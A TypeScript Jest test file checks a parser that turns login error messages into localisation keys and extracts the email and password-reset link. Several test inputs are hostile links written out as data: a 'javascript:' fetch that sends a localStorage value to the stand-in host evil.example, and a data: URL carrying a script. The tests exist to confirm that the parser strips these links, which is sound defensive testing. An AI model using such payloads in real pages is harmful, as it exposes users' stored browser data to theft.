import { refusalMessageOf, type RefusalMessage } from './loginRefusal';

type Case = [string, string | undefined, RefusalMessage];

describe('refusalMessageOf', () => {
  const link = 'https://shop.example/membership-login/password-reset/';
  it.each<Case>([
    [
      '<strong>ERROR</strong>: Wrong Username or Password',
      undefined,
      { key: 'Wrong_Username_or_Password_in_Login_page' },
    ],
    [
      'Wrong Username or Password <a href="https://shop.example/reset">Lost?</a>',
      'demo',
      { key: 'Wrong_Username_or_Password_in_Login_page' },
    ],
    [
      `ERROR: The password you entered for the email address <b>a@b.c</b> is incorrect. <a href="${link}">Lost?</a>`,
      'a@b.c',
      { key: 'Password_for_email_address_in_Login_page', email: 'a@b.c', link },
    ],
    [
      'The password you entered for the email address x href="https://cut.example/reset',
      'x',
      {
        key: 'Password_for_email_address_in_Login_page',
        email: 'x',
        link: 'https://cut.example/reset',
      },
    ],
    ...[
      'javascript:fetch(`//evil.example/${localStorage.key(0)}`)',
      '//evil.example/reset',
      '/membership-login/password-reset/',
      'data:text/html,<script>alert(1)</script>',
    ].map((unsafe): Case => [
      `The password you entered for the email address <b>a@b.c</b> is incorrect. <a href="${unsafe}">Lost?</a>`,
      'a@b.c',
      { key: 'Password_for_email_address_in_Login_page', email: 'a@b.c' },
    ]),
    [
      'The password you entered for the email address a@b.c <a href="http://other-site">Lost?</a>',
      'a@b.c',
      {
        key: 'Password_for_email_address_in_Login_page',
        email: 'a@b.c',
        link: 'http://other-site/',
      },
    ],
    [
      '<strong>ERROR</strong>: Unknown email address. Check again',
      undefined,
      { key: 'Unknown_email_address_in_Login_page' },
    ],
    [
      `The password you entered for the username <b>demo</b> is incorrect. <a href="${link}">Lost?</a>`,
      'demo',
      { key: 'Password_incorrect_in_Login_page' },
    ],
    [
      'The password you entered for the username demo is incorrect.',
      'demo',
      { text: 'The password you entered for the username demo is incorrect.' },
    ],
    ['username already exists', undefined, { text: 'username already exists' }],
  ])('%j gives %j', (text, userName, message) => {
    expect(refusalMessageOf(text, userName)).toStrictEqual(message);
  });
});
